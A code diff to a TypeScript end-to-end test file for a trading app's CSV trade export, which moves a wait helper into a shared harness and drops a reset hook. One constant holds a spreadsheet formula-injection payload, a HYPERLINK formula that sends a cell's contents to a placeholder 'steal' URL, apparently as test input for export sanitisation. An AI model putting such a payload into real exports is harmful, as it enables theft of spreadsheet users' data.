@@ -1,10 +1,10 @@
 import dayjs from 'dayjs';
 import type { Download, Page } from 'playwright-core';
-import { beforeEach, describe, expect, it, vi } from 'vitest';
+import { describe, expect, it } from 'vitest';
 import type { Trade } from '../src/api/accounts';
 import { readCsv } from './support/csv';
 import { DEMO_LOGIN } from '../server/db/seed';
-import { expectAccessible, screenshotBothThemes, useApp, waitForSheetOpen, waitForToast } from './support/harness';
+import { expectAccessible, screenshotBothThemes, useApp, waitForSheetOpen, waitForToast, until } from './support/harness';
 import { optionSheet } from './support/optionSheet';
 import { apiGet } from './support/signedIn';
 
@@ -14,16 +14,6 @@ const RUNNING = '1';
 const TRADES_PATH = `/api/user/accounts/${RUNNING}/trades`;
 const HEADER = ['本地时间', 'UTC 时间', '交易对', '方向', '价格', '数量', '金额'];
 const FORMULA = '=HYPERLINK("http://example.com/steal?x="&A1,"点我")';
-
-function until(check: () => Promise<void>): Promise<void> {
-  return vi.waitFor(check, { timeout: 15_000, interval: 100 });
-}
-
-beforeEach(async () => {
-  await app.reset();
-  await app.clearFaults();
-  await app.clearRequests();
-});
 
 /** Every trade the server holds for the filter, read as raw JSON pages of 100. */
 async function serverTrades(token: string, filter: Record<string, string> = {}): Promise<Trade[]> {
